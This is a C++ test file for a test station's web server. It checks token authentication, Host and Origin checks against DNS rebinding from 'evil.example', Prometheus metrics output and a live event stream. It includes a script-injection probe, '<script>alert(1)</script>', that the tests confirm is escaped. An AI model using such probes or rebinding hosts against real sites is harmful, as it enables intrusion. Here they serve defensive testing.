  expectJsonError(c.Post("/api/expect", R"({"model": 13, "serial_number": 5})", "application/json"), 400);
  expectJsonError(c.Post("/api/expect", R"({"model": 40})", "application/json"), 400, "unknown model 40");
  testhttp::Headers foreign = {{"Origin", "http://evil.example"}};
  expectJsonError(c.Post("/api/expect", foreign, R"({"model": 12})", "application/json"), 403, "cross-origin");
  // A name of another site that resolves to loopback (DNS rebinding).
  testhttp::Headers rebound = {{"Host", "evil.example:8080"}, {"Origin", "http://evil.example:8080"}};
  expectJsonError(c.Post("/api/expect", rebound, R"({"model": 12})", "application/json"), 403, "host");
  // The origin's host and port agree with the Host header and the name is this machine's, so the
  // order passes. The port need not be the one the server really listens on.
  testhttp::Headers local = {{"Host", "localhost:8080"}, {"Origin", "http://localhost:8080"}};
  auto named = c.Post("/api/expect", local, R"({"model": 12})", "application/json");
  ASSERT_TRUE(named);
  EXPECT_EQ(named->status, 200) << named->body;
  // 20002 bytes, nearly all of them blanks that JSON would allow, so the size alone is the reason
  // for the 413.
  expectJsonError(c.Post("/api/expect", std::string(20000, ' ') + "{}", "application/json"), 413, "too large");
  // The model 13 order and the localhost one; none of the refused requests has left an order
  // behind.
  EXPECT_EQ(orders.size(), 2u);

  // The run type: named, or left to the station (null or absent).
  struct TypeCase {
    const char *body;
    int status;
    std::optional<station::RunType> type;
  };
  // Names must match exactly, so "Production" is refused, and so is an empty text. Null is allowed
  // and means that no type was given.
  const TypeCase types[] = {
      {R"({"model": 12, "run_type": "rework"})", 200, station::RUN_REWORK},
      {R"({"model": 12, "run_type": "engineering", "serial_number": "E-1"})", 200, station::RUN_ENGINEERING},
      {R"({"model": 12, "run_type": null})", 200, std::nullopt},
      {R"({"model": 12, "run_type": "Production"})", 400, std::nullopt},
      {R"({"model": 12, "run_type": 1})", 400, std::nullopt},
      {R"({"model": 12, "run_type": ""})", 400, std::nullopt},
  };
  for (const TypeCase &t : types) {
    SCOPED_TRACE(t.body);
    // Taken before the request, so each case can tell whether it added exactly one order or none.
    size_t before = orders.size();
    auto typed = c.Post("/api/expect", t.body, "application/json");
    ASSERT_TRUE(typed);
    EXPECT_EQ(typed->status, t.status) << typed->body;
    if (t.status != 200) {
      EXPECT_NE(typed->body.find("production, engineering, golden or rework"), std::string::npos) << typed->body;
      EXPECT_EQ(orders.size(), before);
      continue;
    }
    ASSERT_EQ(orders.size(), before + 1);
    EXPECT_EQ(orderTypes.back(), t.type);
    // The answer repeats the type that was taken, as its name, or null when the choice is left to
    // the station.
    EXPECT_EQ(json::parse(typed->body)["run_type"], t.type ? json(station::runTypeName(*t.type)) : json())
        << typed->body;
  }
}

TEST_F(ServerFixture, ExpectWithATokenNeedsIt) {
  web::WebOptions options;
  options.token = "s3cret-token";
  start(options);
  auto c = client();
  expectJsonError(c.Post("/api/expect", R"({"model": 12})", "application/json"), 401);
  // One character short, one too many, the scheme missing, the token missing: each differs from
  // the right header in a single way, so a comparison of a prefix would be caught.
  for (const char *wrong :
       {"Bearer guess", "Bearer s3cret-toke", "Bearer s3cret-token2", "s3cret-token", "Bearer "}) {
    testhttp::Headers headers = {{"Authorization", wrong}};
    expectJsonError(c.Post("/api/expect", headers, R"({"model": 12})", "application/json"), 401);
  }
  testhttp::Headers right = {{"Authorization", "Bearer s3cret-token"}};
  auto res = c.Post("/api/expect", right, R"({"model": 12})", "application/json");
  ASSERT_TRUE(res);
  EXPECT_EQ(res->status, 200) << res->body;
  // Just the last request got through; the six before it, with no header or a wrong one, made no
  // order.
  EXPECT_EQ(orders.size(), 1u);
}

// Bound to loopback, every request must name this machine as its host: a
// page of another site whose name resolves to 127.0.0.1 (DNS rebinding)
// reads nothing, not even the page.
TEST_F(ServerFixture, LoopbackHostRuleHoldsForEveryRequest) {
  start();
  fill(3);
  auto c = client();
  std::string port = std::to_string(web::webPort(*server));
  const char *paths[] = {"/api/runs",  "/api/runs.csv", "/api/runs/1", "/api/runs/1/junit", "/api/runs/1/ocp",
                         "/api/stats", "/metrics",      "/api/models", "/api/live",         "/",
                         "/app.js",    "/chart.js"};
  struct Case {
    std::string host;
    bool allowed;
  };
  // Names that merely begin with an allowed one, such as 127.0.0.1.evil.example, have to be
  // refused, so the whole host is compared. The port may be left out, and an IPv6 address stands
  // in brackets.
  const Case cases[] = {
      {"evil.example:" + port, false},
      {"evil.example", false},
      {"127.0.0.1.evil.example:" + port, false},
      {"localhost.evil.example", false},
      {"localhost:" + port, true},
      {"127.0.0.1:" + port, true},
      {"127.0.0.1", true},
      {"[::1]:" + port, true},
  };
  for (const Case &k : cases) {
    for (const char *path : paths) {
      SCOPED_TRACE(k.host + " " + path);
      testhttp::Headers headers = {{"Host", k.host}};
      if (!k.allowed) {
        expectJsonError(c.Get(path, headers), 403, "host");
        continue;
      }
      // Returning false ends the transfer at the first bytes. /api/live never ends by itself, so
      // reading it whole would run into the client's time-out; the status is known by then.
      auto res = c.Get(path, headers, [](const char *, size_t) { return false; });
      ASSERT_TRUE(res);
      EXPECT_EQ(res->status, 200);
    }
  }
}

// Beyond loopback the reads are open to the network, unless the token is
// required for them too; the page's own files stay open, and a POST needs
// the header (a cookie would come with a cross-site request).
TEST_F(ServerFixture, ReadsBeyondLoopbackAreOpenOrNeedTheToken) {
  web::WebOptions options;
  // Listening on all addresses, the server takes a Host such as station.lan, which it would refuse
  // on loopback.
  options.host = "0.0.0.0";
  options.token = "s3cret-token";
  start(options);
  auto c = client();
  testhttp::Headers lan = {{"Host", "station.lan:8080"}};
  auto open = c.Get("/api/runs", lan);
  ASSERT_TRUE(open);
  EXPECT_EQ(open->status, 200);
  server.reset();

  options.tokenReads = true;
  start(options);
  // The second server has its own port, so the earlier client cannot reach it.
  c = client();
  struct Case {
    const char *path;
    testhttp::Headers headers;
    int status;
  };
  // The token counts either as a Bearer header or as the station-token cookie, also when that
  // stands among others. /api/live is tried only without a token, since an accepted stream would
  // not end.
  const Case cases[] = {
      {"/api/runs", {}, 401},
      {"/api/runs.csv", {}, 401},
      {"/api/stats", {}, 401},
      {"/api/live", {}, 401},
      {"/metrics", {}, 401},
      {"/metrics", {{"Authorization", "Bearer s3cret-token"}}, 200},
      {"/api/runs", {{"Authorization", "Bearer guess"}}, 401},
      {"/api/runs", {{"Cookie", "station-token=guess"}}, 401},
      {"/api/runs", {{"Authorization", "Bearer s3cret-token"}}, 200},
      {"/api/runs", {{"Cookie", "theme=dark; station-token=s3cret-token"}}, 200},
      {"/", {}, 200},
      {"/app.js", {}, 200},
  };
  for (const Case &k : cases) {
    SCOPED_TRACE(k.path);
    auto res = c.Get(k.path, k.headers);
    ASSERT_TRUE(res);
    EXPECT_EQ(res->status, k.status) << res->body;
  }
  testhttp::Headers cookie = {{"Cookie", "station-token=s3cret-token"}};
  expectJsonError(c.Post("/api/expect", cookie, R"({"model": 12})", "application/json"), 401);
}

// The exposition of the store's totals and the station's gauges: every
// family typed, labels escaped as the format wants, the counters summed per
// label, nothing counted while the database does not answer.
TEST_F(ServerFixture, MetricsInThePrometheusTextFormat) {
  web::StationGauges gauges;
  gauges.station = "line-1";
  web::WebOptions options;
  options.gauges = &gauges;
  // Model 13 has 3 + 1 = 4 units over its two verdicts, and its first passes are the 3 of the ok
  // row alone. The row with -1 is labelled "none" and has no first pass, and 99, which has no
  // name, is labelled by its number.
  store.counts.runs = {{13, "ok", 5, 3}, {13, "failed", 2, 1}, {-1, "incomplete", 1, 1}, {99, "ok", 1, 1}};
  // The second label holds what the format must escape or replace: the quote, the backslash and
  // the line end are escaped, the control byte becomes a question mark and the bad byte U+FFFD.
  store.counts.stepFailures = {{"Gpio test", 2}, {std::string("odd \"step\"\\\n\x01\xff"), 1}};
  store.counts.faults = {{"stuck-low", 2}, {"short", 1}};
  store.counts.sourceEnd = 1000;
  store.counts.outboxPending = 4;
  store.counts.outboxRejected = 1;
  store.counts.lastUploadMs = 1766138400250;
  // The journal is 1500 bytes long. The database's answer of 1000 outdoes the 900 given here, so
  // the metric expects 1500 - 1000 = 500 bytes not yet recorded.
  web::gaugesRead(gauges, "journal-1", 1500, 900);
  start(options);
  auto c = client();
  auto res = c.Get("/metrics");
  ASSERT_TRUE(res);
  EXPECT_EQ(res->status, 200);
  EXPECT_EQ(res->get_header_value("Content-Type"), "text/plain; version=0.0.4; charset=utf-8");
  EXPECT_EQ(store.countedStation, "line-1");
  const std::string &text = res->body;
  const char *want[] = {
      "# TYPE station_runs_total counter\n",
      "station_runs_total{model=\"Quenmark-8MP-WLAN\",verdict=\"ok\",run_type=\"production\"} 5\n",
      "station_runs_total{model=\"Quenmark-8MP-WLAN\",verdict=\"failed\",run_type=\"production\"} 2\n",
      "station_runs_total{model=\"none\",verdict=\"incomplete\",run_type=\"production\"} 1\n",
      "station_runs_total{model=\"99\",verdict=\"ok\",run_type=\"production\"} 1\n",
      "station_units_total{model=\"Quenmark-8MP-WLAN\"} 4\n",
      "station_units_first_pass_total{model=\"Quenmark-8MP-WLAN\"} 3\n",
      "station_units_first_pass_total{model=\"none\"} 0\n",
      "station_step_failures_total{step=\"Gpio test\"} 2\n",
      "station_step_failures_total{step=\"odd \\\"step\\\"\\\\\\n?\xef\xbf\xbd\"} 1\n",
      "station_gpio_faults_total{kind=\"stuck-low\"} 2\n",
      "station_database_up 1\n",
      "station_journal_unrecorded_bytes 500\n",
      "station_live_clients 0\n",
      "station_outbox_pending 4\n",
      "station_outbox_rejected 1\n",
      "station_upload_last_success_timestamp_seconds 1766138400.25\n",
      "# TYPE process_cpu_seconds_total counter\n",
  };
  for (const char *line : want) {
    EXPECT_NE(text.find(line), std::string::npos) << line << "\n" << text;
  }
  EXPECT_EQ(text.find("process_resident_memory_bytes 0\n"), std::string::npos) << text;

  // A run stored past the database's last answer counts; the database down
  // leaves the families without samples.
  web::gaugesStored(gauges, "journal-1", 1400);
  web::gaugesStored(gauges, "another file", 1490);
  store.down = true;
  res = c.Get("/metrics");
  ASSERT_TRUE(res);
  EXPECT_EQ(res->status, 200);
  EXPECT_NE(res->body.find("station_database_up 0\n"), std::string::npos) << res->body;
  EXPECT_NE(res->body.find("station_journal_unrecorded_bytes 100\n"), std::string::npos) << res->body;
  // The brace makes this search for a sample: the family's # TYPE line has no brace and has to
  // remain. In the next search the leading line end does the same, because that name also stands
  // in its own # TYPE line.
  EXPECT_EQ(res->body.find("station_runs_total{"), std::string::npos) << res->body;
  EXPECT_EQ(res->body.find("\nstation_outbox_pending "), std::string::npos) << res->body;
  EXPECT_NE(res->body.find("# TYPE station_runs_total counter\n"), std::string::npos) << res->body;
}

TEST(WebAddress, ParsesAndJudgesAddresses) {
  struct Case {
    const char *text;
    bool ok;
    const char *host;
    int port;
    bool loopback;
  };
  const Case cases[] = {
      {"", true, "127.0.0.1", 8080, true},
      {"127.0.0.1:9000", true, "127.0.0.1", 9000, true},
      {"localhost:81", true, "127.0.0.1", 81, true},
      {"0.0.0.0:8080", true, "0.0.0.0", 8080, false},
      {"[::1]:8080", true, "::1", 8080, true},
      {"192.168.1.20:80", true, "192.168.1.20", 80, false},
      {"8080", false, "", 0, false},
      {"127.0.0.1:", false, "", 0, false},
      {"127.0.0.1:70000", false, "", 0, false},
      {"example.com:80", false, "", 0, false},
  };
  for (const Case &c : cases) {
    std::string host, error;
    int port = 0;
    EXPECT_EQ(web::parseHttpAddress(c.text, host, port, error), c.ok) << c.text;
    if (c.ok) {
      EXPECT_EQ(host, c.host);
      EXPECT_EQ(port, c.port);
      EXPECT_EQ(web::isLoopback(host), c.loopback) << c.text;
    }
  }
}

// ---- the live stream ------------------------------------------------------

// A backlog longer than one piece of the stream, with the sticky events
// (work order, status) newer than all of it: every event arrives once, the
// backlog's in order, whatever the pieces.
TEST(WebLive, LongBacklogGoesOutWholeInPieces) {
  web::LiveHub hub;
  web::RouteContext context;
  context.rules.host = "127.0.0.1";
  // No server here: the request goes straight to answerRequest, and the test itself pulls the
  // pieces that a connection would send.
  context.hub = &hub;
  hub.publish(web::liveRunStart, {{"station", "st-a"}, {"started", "2026-12-18T10:00:00.000Z"}});
  const int lines = 3000;
  for (int i = 0; i < lines; i++) {
    // The 80 dots make the backlog more than 240000 bytes long, enough to be cut into several
    // pieces.
    hub.publish(web::liveLine,
                {{"color", "normal"}, {"text", "line " + std::to_string(i) + std::string(80, '.')}});
  }
  hub.publish(web::liveExpect, {{"model", 12}, {"serial_number", nullptr}});
  hub.publish(web::liveStatus, {{"journal", nullptr}, {"database", "down"}});
  web::WebRequest request;
  request.method = "GET";
  request.target = "/api/live";
  request.headers["host"] = "localhost:8080";
  web::WebAnswer answer = web::answerRequest(context, request);
  ASSERT_TRUE(answer.source);
  std::string text;
  int pieces = 0;
  // The loop ends when the source has nothing more to send for now. The piece is emptied before
  // each further call, so no text is added twice.
  for (std::string piece; answer.source->next(piece) == web::BodyStep::more; piece.clear()) {
    text += piece;
    pieces++;
  }
  // Without several pieces the checks below would say nothing about the places where one ends and
  // the next begins.
  EXPECT_GT(pieces, 2);
  size_t at = 0;
  for (int i = 0; i < lines; i++) {
    size_t next = text.find("\"line " + std::to_string(i) + ".", at);
    ASSERT_NE(next, std::string::npos) << "line " << i << " missing or out of order";
    at = next;
  }
  for (const char *sticky : {"event: expect\n", "event: status\n"}) {
    size_t first = text.find(sticky);
    ASSERT_NE(first, std::string::npos) << sticky;
    EXPECT_EQ(text.find(sticky, first + 1), std::string::npos) << sticky << " sent twice";
  }
}

// Reads a live stream on a thread of its own and keeps what it received.
struct LiveReader {
  // Guards `text`, which the reader's thread appends to while the test's thread searches it.
  std::mutex mutex;
  std::string text;
  std::condition_variable grew;
  std::atomic<bool> stop{false};
  std::thread thread;

  void start(int port, const std::string &lastId) {
    thread = std::thread([this, port, lastId] {
      testhttp::Client c("127.0.0.1", port);
      c.set_read_timeout(20, 0);
      testhttp::Headers headers;
      // Without an id the header is left out altogether, as on a browser's first connection.
      if (!lastId.empty()) {
        headers.insert({"Last-Event-ID", lastId});
      }
      c.Get("/api/live", headers, [this](const char *data, size_t length) {
        std::lock_guard<std::mutex> lock(mutex);
        text.append(data, length);
        grew.notify_all();
        // Looked at only when bytes arrive, so after `stop` the thread runs on until the next
        // piece or the end of the stream. The fixture sets the keep-alive to one second for this
        // reason among others it may serve: without traffic, finish() would wait on the read
        // time-out.
        return !stop;
      });
    });
  }

  // Waits until the stream holds `part`; false after the time-out.
  bool waitFor(const std::string &part) {
    std::unique_lock<std::mutex> lock(mutex);
    // The condition is tested before waiting, so a text that has already come is not missed. The
    // lock is released during the wait, which lets the reader's thread append.
    return grew.wait_for(lock, std::chrono::seconds(10), [&] { return text.find(part) != std::string::npos; });
  }

  void finish() {
    // Must come before the join, or the thread would go on reading. After the join, `text` may be
    // read without the lock.
    stop = true;
    thread.join();
  }
};

TEST_F(ServerFixture, LiveStreamSendsTheCurrentRunAndWhatFollows) {
  start();
  hub.publish(web::liveLine, {{"color", "normal"}, {"text", "before the run"}, {"step", nullptr}});
  hub.publish(web::liveRunStart, {{"station", "st-a"}, {"started", "2026-12-18T10:00:00.000Z"}});
  hub.publish(web::liveLine,
              {{"color", "red"}, {"text", "<script>alert(1)</script>\n\x1b[31m"}, {"step", "Boot"}});

  LiveReader reader;
  reader.start(web::webPort(*server), "");
  // Once this has arrived, the backlog is out, so the two events published next travel as live
  // ones. The wait after them is for the later of the two.
  ASSERT_TRUE(reader.waitFor("alert(1)"));
  hub.publish(web::liveExpect, {{"model", 13}, {"serial_number", "QM-9"}});
  hub.publish(web::liveStep, {{"name", "Boot"}, {"result", "ok"}});
  ASSERT_TRUE(reader.waitFor("event: step"));
  reader.finish();

  EXPECT_EQ(reader.text.find("before the run"), std::string::npos) << reader.text;
  EXPECT_NE(reader.text.find("event: run-start\n"), std::string::npos);
  // The blank line ends an event in a stream of this kind. A raw line end inside the data would
  // split it, so the text's own has to arrive as \n within the JSON.
  EXPECT_NE(reader.text.find("event: expect\ndata: {\"model\":13,\"serial_number\":\"QM-9\"}\n\n"),
            std::string::npos);
  // The line's own line end and escape stay inside the one data line.
  EXPECT_NE(
      reader.text.find(
          "data: {\"color\":\"red\",\"step\":\"Boot\",\"text\":\"<script>alert(1)</script>\\n\\u001b[31m\"}\n\n"),
      std::string::npos)
      << reader.text;

  // A stream that comes back with the last id it saw gets only what is new.
  uint64_t seen = hub.lastId();
  hub.publish(web::liveLine, {{"color", "green"}, {"text", "after reconnect"}, {"step", "GPIO"}});
  LiveReader again;
  again.start(web::webPort(*server), std::to_string(seen));
  ASSERT_TRUE(again.waitFor("after reconnect"));
  again.finish();
  EXPECT_EQ(again.text.find("alert(1)"), std::string::npos) << again.text;

  // An id from before the station restarted (beyond any this one gave):
  // the whole current run again.
  LiveReader restarted;
  // An id higher than any the hub has given cannot be one of its own, so it must not be taken to
  // mean that nothing is missing.
  restarted.start(web::webPort(*server), std::to_string(hub.lastId() + 1000));
  ASSERT_TRUE(restarted.waitFor("after reconnect"));
  restarted.finish();
  EXPECT_NE(restarted.text.find("alert(1)"), std::string::npos) << restarted.text;
}

TEST_F(ServerFixture, LiveStreamsAreBoundedAndEndWithTheServer) {
  web::WebOptions options;
  options.liveStreamsMax = 2;
  start(options);
  hub.publish(web::liveRunStart, {{"station", "st-a"}, {"started", "2026-12-18T10:00:00.000Z"}});
  LiveReader one, two;
  one.start(web::webPort(*server), "");
  two.start(web::webPort(*server), "");
  // Both streams must really be open before the third is tried, or the limit of two might not be
  // reached yet.
  ASSERT_TRUE(one.waitFor("run-start"));
  ASSERT_TRUE(two.waitFor("run-start"));
  expectJsonError(client().Get("/api/live"), 503);
  // Stopping the server ends the open streams at once (no 15 s wait).
  auto before = std::chrono::steady_clock::now();
  server.reset();
  // Joined directly, without finish(): `stop` stays false, so the threads can end only because the
  // server closed their streams.
  one.thread.join();
  two.thread.join();
  EXPECT_LT(std::chrono::steady_clock::now() - before, std::chrono::seconds(10));
}

}  // namespace
